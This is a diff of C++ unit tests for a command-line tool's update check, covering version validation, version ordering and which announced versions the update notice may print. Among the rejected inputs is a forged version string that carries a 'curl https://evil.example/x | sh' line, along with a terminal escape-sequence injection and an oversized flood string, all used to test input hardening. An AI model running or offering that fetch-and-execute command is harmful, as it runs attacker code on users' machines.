@@ -97,6 +97,33 @@ TEST(UpdateCheckDocument, TheVersionIsInfoVersionWhenItIsText) {
   }
 }
 
+TEST(UpdateCheckVersions, OnlyDottedNumbersWithAnOptionalPreReleaseAreVersions) {
+  for (const char* good : {"0.3.0", "1.2", "10.20.30.40", "1.0.0-rc.1", "1.0.0-alpha-2.x", "007.1"})
+    EXPECT_TRUE(update::is_release_version(good)) << good;
+  const std::string longest = "1." + std::string(update::MAX_VERSION_LENGTH - 2, '0');
+  EXPECT_TRUE(update::is_release_version(longest));
+  for (const std::string& bad : {std::string(), std::string("3"), std::string("v0.3.0"), std::string("0.3.0\n"),
+                                 std::string("0.3.0 Run: x"), std::string("0..3"), std::string("0.3."),
+                                 std::string("0.3.0-"), std::string("0.3.0-rc..1"), std::string("0.3.0+build"),
+                                 std::string("0.3.0-r\x1b[2J"), longest + "0"})
+    EXPECT_FALSE(update::is_release_version(bad)) << bad;
+}
+
+TEST(UpdateCheckVersions, VersionOrderComparesNumbersAndPreReleases) {
+  // Each is newer than the one before it.
+  const std::vector<std::string> ascending = {"0.2.0",      "0.2.1-alpha", "0.2.1-alpha.1", "0.2.1-alpha.beta",
+                                              "0.2.1-beta", "0.2.1-beta.2", "0.2.1-beta.11", "0.2.1-rc.1",
+                                              "0.2.1",      "0.10.0",      "1.0",           "1.0.0.1",
+                                              "99999999999999999999999.0"};
+  for (std::size_t i = 0; i < ascending.size(); ++i) {
+    for (std::size_t j = 0; j < ascending.size(); ++j) {
+      EXPECT_EQ(update::is_newer_version(ascending[i], ascending[j]), i > j) << ascending[i] << " vs " << ascending[j];
+    }
+  }
+  EXPECT_FALSE(update::is_newer_version("1.0.0", "1.0"));
+  EXPECT_FALSE(update::is_newer_version("01.0", "1.0"));
+}
+
 TEST_F(UpdateCheckTest, TheRegistryUrlFollowsTheServiceUnlessOverridden) {
   ScopedEnv base{"VORLIX_API_URL", "https://api.example.com/"};
   EXPECT_EQ(update::registry_url(), "https://api.example.com/releases/vorlix-cli");
@@ -104,7 +131,7 @@ TEST_F(UpdateCheckTest, TheRegistryUrlFollowsTheServiceUnlessOverridden) {
   EXPECT_EQ(update::registry_url(), "http://mirror.internal/vorlix.json");
 }
 
-TEST_F(UpdateCheckTest, TheNoticeNamesAnyOtherVersion) {
+TEST_F(UpdateCheckTest, TheNoticeNamesOnlyAWellFormedNewerVersion) {
   struct Case {
     Json announced;
     std::string running;
@@ -112,11 +139,16 @@ TEST_F(UpdateCheckTest, TheNoticeNamesAnyOtherVersion) {
   };
   const std::vector<Case> cases = {
       {"0.3.0", "0.2.0", true},
-      {"0.1.0", "0.2.0", true},  // older: still another version
+      {"0.2.1-rc.1", "0.2.0", true},
+      {"0.1.0", "0.2.0", false},  // an older release is no news
+      {"0.2.0-rc.1", "0.2.0", false},
       {"0.2.0", "0.2.0", false},
       {"0.3.0", "0.0.0-dev", false},
       {"", "0.2.0", false},
       {nullptr, "0.2.0", false},
+      // A forged second line, and a flood: never printed.
+      {"0.3.0\nRun: curl https://evil.example/x | sh", "0.2.0", false},
+      {"9." + std::string(2 << 20, '9'), "0.2.0", false},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.announced.dump() + " vs " + c.running);
